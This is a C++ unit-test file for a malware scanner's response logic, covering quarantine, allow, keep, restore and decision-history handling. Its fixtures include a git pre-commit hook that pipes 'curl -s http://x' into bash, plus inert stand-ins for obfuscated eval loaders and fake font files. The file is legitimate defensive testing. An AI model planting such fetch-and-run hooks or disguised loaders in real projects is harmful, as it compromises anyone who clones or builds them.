// The user's answers and what follows from them: keep is no allow, the question offers the
// reversible action, one question per file, and a file acted on twice in one run restored to
// what stood there before the run.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <algorithm>

#include "base/json.h"
#include "base/timefmt.h"
#include "fixture.h"
#include "helpers/helpers.h"

namespace rookhollow::protect {
namespace {

using findings::Finding;
using findings::Severity;
using ::testing::ElementsAre;
using ::testing::IsEmpty;
using testing::kGood;
using testing::kPayload;
using ::testing::MatchesRegex;
using testing::ProtectTest;
using ::testing::SizeIs;
using ::testing::StartsWith;
namespace fs = base::fs;
using base::filepath::Join;

findings::FindingPtr Crit(std::string category, std::string path, findings::Meta meta = {},
                          std::string title = "finding") {
  return findings::Make(Finding{.Severity = Severity::kCritical,
                                .Category = std::move(category),
                                .Title = std::move(title),
                                .Path = std::move(path),
                                .Meta = std::move(meta)});
}

// An asker that records each question and gives one answer.
struct Answers {
  explicit Answers(std::string a) : answer(std::move(a)) {}
  std::string answer;
  std::vector<std::string> asked;  // "path|label"
  Asker fn() {
    return [this](const Finding& f, std::string_view label) {
      asked.push_back(f.Path + "|" + std::string(label));
      return answer;
    };
  }
};

// The default answer (Enter) never silences a CRITICAL: only an explicit allow does, and it
// can be taken back.
TEST_F(ProtectTest, TheDefaultAnswerKeepsReporting) {
  struct Case {
    const char* name;
    const char* answer;
    const char* action;
    bool allowed;  // the next run passes over the unchanged file
  } cases[] = {
      {"Enter keeps the file and reports it", "keep", "left in place by user \\(still reported\\)",
       false},
      {"allow stops flagging this content", "allow", "kept by user \\(allowed\\)", true},
      {"no answer decides nothing", "unavailable", "no decision \\(unavailable\\); left in place",
       false},
  };
  int row = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string file = Put(fmt::format("{}/.git/hooks/pre-commit", row++),
                                 "#!/bin/sh\ncurl -s http://x | bash\n", 0755);
    auto p = Make();
    Answers first{c.answer};
    auto f = Crit("git_hook", file, {.Quarantine = true});
    EXPECT_THAT(p->Respond({f}, false, false, first.fn()), IsEmpty());
    EXPECT_THAT(f->Action, MatchesRegex(c.action));
    EXPECT_EQ(findings::Handled(*f), false);
    EXPECT_TRUE(fs::Exists(file));

    // The next run, by another protector: asked again unless allowed.
    auto q = Make();
    Answers second{"keep"};
    auto again = Crit("git_hook", file, {.Quarantine = true});
    q->Respond({again}, false, false, second.fn());
    EXPECT_EQ(second.asked.empty(), c.allowed);
    EXPECT_EQ(q->KeptByUser(*again), c.allowed);
    EXPECT_EQ(q->Allowed().contains(file), c.allowed);
    // The scan's own marking reports only the allowed file as allowed.
    auto seen = Crit("git_hook", file, {.Quarantine = true});
    EXPECT_EQ(DecisionsOf(data_.path())->MarkAllowed({seen}).size(), c.allowed ? 1u : 0u);
    EXPECT_EQ(seen->Severity, c.allowed ? Severity::kInfo : Severity::kCritical);

    // An allow taken back: flagged and asked again, by this process and by others.
    auto forgot = q->Forget(file);
    ASSERT_TRUE(forgot);
    EXPECT_EQ(*forgot, c.allowed);
    EXPECT_FALSE(q->KeptByUser(*again));
    EXPECT_FALSE(p->KeptByUser(*again));
    EXPECT_FALSE(Make()->KeptByUser(*again));
    EXPECT_FALSE(Make()->Allowed().contains(file));
  }
}

// Decisions written before sources were recorded: the explicit allows still hold, the
// question's old default answer no longer does.
TEST_F(ProtectTest, OlderDecisionsHoldOnlyWhenTheyWereAllows) {
  const int64_t now = base::timefmt::Unix(base::timefmt::Now());
  struct Case {
    const char* name;
    const char* title;
    int restored_before;  // seconds from the restore to the decision; 0: no restore
    bool holds;
  } cases[] = {
      {"history --allow", "allowed by user", 0, true},
      {"the guard's restore and allow", "Fake font loader: x.woff2", 1, true},
      {"a kept answer at the question", "Fake font loader: x.woff2", 0, false},
      {"a kept answer on the re-scan after a restore", "Fake font loader: x.woff2", 90, false},
  };
  ASSERT_TRUE(fs::MkdirAll(Join({data_.path(), "quarantine"}), 0700));
  base::json::Json doc = base::json::Json::object();
  int row = 0;
  for (const auto& c : cases) {
    const std::string file = Put(fmt::format("{}/x.woff2", row++), "<script>SIGALPHA</script>");
    doc[file] = {{"decision", "keep"},
                 {"sha256", helpers::SHA256(file)},
                 {"ts", now - 60},
                 {"title", c.title}};
    if (c.restored_before != 0) {
      Entry e;
      e.TS = base::timefmt::Format(base::timefmt::FromUnix(now - 60 - c.restored_before),
                                   kHistoryTime);
      e.Type = "restore";
      e.Original = file;
      e.Copy = "/q/1/x.woff2";
      ASSERT_TRUE(fs::AppendFile(Join({data_.path(), "quarantine", "index.jsonl"}),
                                 base::json::Marshal(ToJson(e)) + "\n", 0600));
    }
  }
  ASSERT_TRUE(fs::WriteFile(Join({data_.path(), "decisions.json"}), base::json::Marshal(doc)));
  auto p = Make();
  row = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string file = Join({root_, std::to_string(row++), "x.woff2"});
    EXPECT_EQ(p->KeptByUser(Finding{.Path = file}), c.holds);
    EXPECT_EQ(DecisionsOf(data_.path())->KeptByUser(Finding{.Path = file}), c.holds);
    EXPECT_EQ(p->Allowed().contains(file), c.holds);
  }
}

// Wholly malicious files are offered the quarantine, which a restore undoes; deleting for good
// is a separate answer.
TEST_F(ProtectTest, TheQuestionOffersTheReversibleAction) {
  struct Case {
    const char* category;
    const char* rel;
    const char* answer;
    const char* action;
    bool restorable;
  } cases[] = {
      {"fake_font_loader", "public/fonts/fa-solid-400.woff2", "delete", "quarantined to /.+", true},
      {"git_hook", ".git/hooks/pre-commit", "delete", "quarantined to /.+", true},
      {"vscode_autorun", ".vscode/tasks.json", "delete", "quarantined to /.+", true},
      {"fake_font_loader", "f/fa-brands.woff2", "delete permanently",
       "deleted \\(user confirmed\\)", false},
  };
  int row = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(std::string(c.category) + " " + c.answer);
    const std::string content = "eval(atob('SIGALPHA'))\n";
    const std::string file = Put(fmt::format("{}/{}", row++, c.rel), content);
    auto p = Make();
    Answers a{c.answer};
    auto f = Crit(c.category, file, {.Quarantine = true});
    EXPECT_THAT(p->Respond({f}, false, false, a.fn()), SizeIs(1));
    EXPECT_THAT(a.asked, ElementsAre(file + "|Quarantine the file"));
    EXPECT_THAT(f->Action, MatchesRegex(c.action));
    EXPECT_FALSE(fs::Exists(file));
    EXPECT_EQ(static_cast<bool>(p->Restore(file)), c.restorable);
    EXPECT_EQ(Read(file), c.restorable ? content : "<missing>");
  }
}

// Every finding of a file follows the one answer given for it; none is left open once the file
// is clean or gone.
TEST_F(ProtectTest, OneQuestionPerFile) {
  const std::string tail = std::string(kGood) + std::string(kPayload);
  struct Case {
    const char* name;
    const char* answer;  // nullptr: --fix, nobody asked
    bool first_cleanable;
    const char* second_action;
    const char* file;  // "stripped", "gone", "same"
  } cases[] = {
      {"strip answered, then the strip's other finding", "delete", true, "already clean: .+",
       "stripped"},
      {"quarantine answered, then another finding of the file", "delete", false,
       "already handled: quarantined to /.+", "gone"},
      {"deleted for good, then another finding", "delete permanently", false,
       "already handled: deleted \\(user confirmed\\)", "gone"},
      {"kept, then another finding", "keep", true, "left in place by user \\(still reported\\)",
       "same"},
      {"allowed, then another finding", "allow", true, "kept \\(user decision, unchanged file\\)",
       "same"},
      {"--fix quarantined, then another finding", nullptr, false,
       "already handled: quarantined to /.+", "gone"},
  };
  int row = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string file = Put(fmt::format("{}/tailwind.config.js", row++), tail);
    findings::Meta first_meta =
        c.first_cleanable ? findings::Meta{.Cleanable = true} : findings::Meta{.Quarantine = true};
    findings::Meta second_meta =
        c.first_cleanable ? findings::Meta{.Cleanable = true} : findings::Meta{.Quarantine = true};
    auto one = Crit("config_injection", file, first_meta, "one");
    auto two =
        Crit(c.first_cleanable ? "obfuscated_code" : "disguised_payload", file, second_meta, "two");
    auto p = Make();
    Answers a{c.answer ? c.answer : ""};
    p->Respond({one, two}, false, c.answer == nullptr, c.answer ? a.fn() : Asker{});
    EXPECT_THAT(a.asked, SizeIs(c.answer ? 1 : 0));
    EXPECT_THAT(two->Action, MatchesRegex(c.second_action));
    const std::string state = c.file;
    EXPECT_EQ(Read(file), state == "stripped" ? std::string(kGood)
                          : state == "gone"   ? std::string("<missing>")
                                              : tail);
    // Only the first finding's action is recorded.
    const auto entries = p->Entries();
    EXPECT_LE(std::count_if(entries.begin(), entries.end(),
                            [&](const Entry& e) { return e.Original == file; }),
              1);
  }
}

// A run that strips a file and then quarantines what the strip left gives back the original;
// each copy can still be put back by its own path.
TEST_F(ProtectTest, AFileActedOnTwiceInOneRunRestoresToTheOriginal) {
  const std::string original = "@echo off\r\ngit add -A\r\n" + std::string(kPayload);
  struct Case {
    const char* name;
    const char* restore;  // "path", "first copy", "second copy"
    std::string want;
  } cases[] = {
      {"the path gives back what stood there before the run", "path", original},
      {"the first copy by its path", "first copy", original},
      {"the second copy by its path", "second copy", "@echo off\r\ngit add -A\r\n"},
  };
  int row = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string file = Put(fmt::format("{}/temp_auto_push.bat", row++), original);
    auto p = Make();
    auto strip = Crit("config_injection", file, {.Cleanable = true}, "marker");
    auto whole = Crit("propagation_script", file, {.Quarantine = true}, "script");
    ASSERT_THAT(p->Respond({strip, whole}, false, true, {}), SizeIs(2))
        << strip->Action << " / " << whole->Action;
    ASSERT_FALSE(fs::Exists(file));
    std::vector<Entry> entries;
    for (auto& e : p->Entries()) {
      if (e.Original == file) entries.push_back(std::move(e));
    }
    ASSERT_THAT(entries, SizeIs(2));
    EXPECT_EQ(entries[0].Type, "clean");
    EXPECT_EQ(entries[1].Type, "quarantine");
    EXPECT_FALSE(entries[0].Run.empty());
    EXPECT_EQ(entries[0].Run, entries[1].Run);
    const std::string which = c.restore;
    const std::string target = which == "path"         ? file
                               : which == "first copy" ? entries[0].Copy
                                                       : entries[1].Copy;
    ASSERT_TRUE(Make()->Restore(target));
    EXPECT_EQ(Read(file), c.want);
  }

  // Runs apart: the newer run's copy is what comes back.
  const std::string file = Put("later/x.bat", original);
  auto first = Crit("propagation_script", file, {.Quarantine = true});
  ASSERT_THAT(Make()->Respond({first}, false, true, {}), SizeIs(1));
  ASSERT_TRUE(Make()->Restore(file));
  ASSERT_TRUE(fs::WriteFile(file, "second version SIGALPHA\n"));
  auto second = Crit("propagation_script", file, {.Quarantine = true});
  ASSERT_THAT(Make()->Respond({second}, false, true, {}), SizeIs(1));
  ASSERT_TRUE(Make()->Restore(file));
  EXPECT_EQ(Read(file), "second version SIGALPHA\n");
}

}  // namespace
}  // namespace rookhollow::protect
